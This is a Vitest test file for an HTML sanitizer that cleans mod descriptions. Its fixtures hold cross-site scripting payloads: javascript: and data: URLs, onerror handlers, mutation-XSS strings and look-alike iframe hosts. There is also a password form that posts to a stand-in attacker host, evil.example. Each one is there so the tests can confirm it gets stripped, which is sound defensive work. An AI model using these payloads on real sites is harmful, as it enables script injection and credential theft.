import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { resetCoreEndpoint, setCoreEndpoint } from "../../../frame/core/coreAddress";
import { CORE_PORT, localAddresses, ordinaryAddresses } from "../../../frame/testing/outsideAddresses";
import { sanitizeDescription } from "./modplatformDescriptionConverter";

describe("sanitizeDescription", () => {
  it.each([
    { case: "nothing", html: undefined, out: "" },
    {
      case: "plain rich text",
      html: "<h2>Iron</h2><p><b>new</b> <i>things</i></p>",
      out: "<h2>Iron</h2><p><b>new</b> <i>things</i></p>",
    },
    {
      case: "a link with a handler and a style",
      html: '<a href="https://example.org/x" name="n" target="_blank" style="color:red" onclick="steal()" class="big">Wiki</a>',
      out: '<a href="https://example.org/x" name="n" target="_blank" class="text-blue-500">Wiki</a>',
    },
    {
      case: "a picture with a caption",
      html: '<img src="https://i.example/a.png" alt="caption" title="t" width="20" height="10" style="x">',
      out: '<img src="https://i.example/a.png" width="20" height="10" class="max-w-full h-auto">',
    },
    { case: "a script", html: '<p>Safe</p><script>alert("owned")</script>', out: "<p>Safe</p>" },
    {
      case: "a script address",
      html: '<a href="javascript:alert(1)">here</a>',
      out: '<a class="text-blue-500">here</a>',
    },
    {
      case: "an error handler on a picture with a relative source",
      html: '<p>a</p><img src="x" onerror="alert(2)">',
      out: '<p>a</p><img class="max-w-full h-auto">',
    },
    {
      case: "a frame from another host",
      html: '<p>Watch</p><iframe src="https://evil.example/frame"></iframe>',
      out: "<p>Watch</p>",
    },
    {
      case: "a frame from an allowed host",
      html: '<iframe src="https://www.youtube.com/embed/abc" width="560" height="315" allowfullscreen="" frameborder="0"></iframe>',
      out: '<iframe src="https://www.youtube.com/embed/abc" width="560" height="315" allowfullscreen=""></iframe>',
    },
    {
      case: "a frame on a look-alike host",
      html: '<iframe src="https://www.youtube.com.evil.example/x"></iframe>',
      out: "",
    },
    { case: "attributes on other tags", html: '<p class="x" id="y" style="z">T</p>', out: "<p>T</p>" },
  ])("$case", ({ html, out }) => {
    expect(sanitizeDescription(html)).toBe(out);
  });
});

describe("hostile descriptions", () => {
  it.each([
    {
      case: "a style sheet after the first element",
      html: "<p>Intro</p><style>body{display:none}</style><p>More</p>",
      out: "<p>Intro</p><p>More</p>",
    },
    {
      case: "a style sheet importing from outside",
      html: '<div><style>@import url("https://evil.example/x.css");</style>Text</div>',
      out: "<div>Text</div>",
    },
    {
      case: "url() in a style attribute",
      html: '<p style="background:url(https://evil.example/p.png)">T</p>',
      out: "<p>T</p>",
    },
    {
      case: "a picture restyled to cover the window",
      html: '<img src="https://i.example/a.png" style="position:fixed;inset:0;z-index:99999">',
      out: '<img src="https://i.example/a.png" class="max-w-full h-auto">',
    },
    {
      case: "a form with its controls",
      html: '<form action="https://evil.example/steal" method="post"><p>Sign in</p><input name="password" type="password"><textarea>typed</textarea><select><option>1</option></select><button formaction="https://evil.example">Go</button></form>',
      out: "<p>Sign in</p>Go",
    },
    {
      case: "an SVG island",
      html: '<p>a</p><svg><image href="https://evil.example/t.png"/><a href="javascript:alert(1)"><text>x</text></a></svg>',
      out: "<p>a</p>",
    },
    {
      case: "a MathML island",
      html: '<p>a</p><math><mi xlink:href="javascript:alert(1)">x</mi></math>',
      out: "<p>a</p>",
    },
    {
      case: "document-level elements",
      html: '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="https://evil.example/s.css"><p>T</p>',
      out: "<p>T</p>",
    },
    {
      case: "embeds and objects",
      html: '<object data="https://evil.example/o"></object><embed src="https://evil.example/e"><video src="https://evil.example/v.mp4"></video><p>T</p>',
      out: "<p>T</p>",
    },
    {
      case: "a script address with blanks and mixed case",
      html: '<a href=" JaVaScRiPt:alert(1)">x</a>',
      out: '<a class="text-blue-500">x</a>',
    },
    {
      case: "a script address hidden by entities",
      html: '<a href="jav&#x09;ascript:alert(1)">x</a>',
      out: '<a class="text-blue-500">x</a>',
    },
    {
      case: "a data address on a link",
      html: '<a href="data:text/html,<script>alert(1)</script>">x</a>',
      out: '<a class="text-blue-500">x</a>',
    },
    {
      case: "a data address on a picture",
      html: '<p>a</p><img src="data:image/svg+xml,<svg onload=alert(1)>">',
      out: '<p>a</p><img class="max-w-full h-auto">',
    },
    {
      case: "relative and in-page links",
      html: '<a href="/linkout?remoteUrl=x">a</a><a href="#/settings">b</a><a href="//evil.example">c</a>',
      out: '<a class="text-blue-500">a</a><a class="text-blue-500">b</a><a class="text-blue-500">c</a>',
    },
    {
      case: "a frame host with a credential-style prefix",
      html: '<iframe src="https://www.youtube.com@evil.example/embed/x"></iframe>',
      out: "",
    },
    {
      case: "a frame host with a trailing dot",
      html: '<iframe src="https://www.youtube.com./embed/x"></iframe>',
      out: "",
    },
    {
      case: "a frame host spelled with a look-alike letter",
      html: '<iframe src="https://www.yout\u0443be.com/embed/x"></iframe>',
      out: "",
    },
    {
      case: "a frame over plain http from an allowed host",
      html: '<iframe src="http://www.youtube.com/embed/x"></iframe>',
      out: "",
    },
    {
      case: "a frame without a scheme",
      html: '<iframe src="//www.youtube.com/embed/x"></iframe>',
      out: "",
    },
  ])("$case", ({ html, out }) => {
    expect(sanitizeDescription(html)).toBe(out);
  });

  it.each([
    "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>",
    '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
    "<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>",
    "<table><caption><svg><desc><table><td><style><img src=x onerror=alert(1)></style></td></table></desc></svg></caption></table>",
  ])("a mutation vector stays harmless when parsed again: %s", (html) => {
    const once = sanitizeDescription(html);
    // The page parses the result again when it inserts it: nothing may come alive then.
    const host = document.createElement("div");
    host.innerHTML = once;
    expect(host.querySelector("style, svg, math, script, [onerror]")).toBeNull();
    expect(sanitizeDescription(host.innerHTML)).toBe(host.innerHTML);
  });
});

describe("pictures and frames on the user's machine or network", () => {
  beforeAll(() => setCoreEndpoint(CORE_PORT, "s3cret"));
  afterAll(resetCoreEndpoint);
  const escaped = (address: string) => address.replaceAll("&", "&amp;");

  it.each(localAddresses)("a picture on %s loses its source", (_name, address) => {
    expect(sanitizeDescription(`<p>a</p><img src="${address}" width="10">`)).toBe(
      '<p>a</p><img width="10" class="max-w-full h-auto">',
    );
  });

  it.each(ordinaryAddresses)("a picture on %s keeps it", (_name, address) => {
    expect(sanitizeDescription(`<img src="${address}">`)).toBe(
      `<img src="${escaped(address)}" class="max-w-full h-auto">`,
    );
  });

  it.each(localAddresses)("a frame on %s goes", (_name, address) => {
    expect(sanitizeDescription(`<p>a</p><iframe src="${address}"></iframe>`)).toBe("<p>a</p>");
  });

  it("keeps a link to a local address: it opens in the system browser, and only when followed", () => {
    expect(sanitizeDescription('<a href="http://localhost:8080/docs">docs</a>')).toBe(
      '<a href="http://localhost:8080/docs" class="text-blue-500">docs</a>',
    );
  });
});
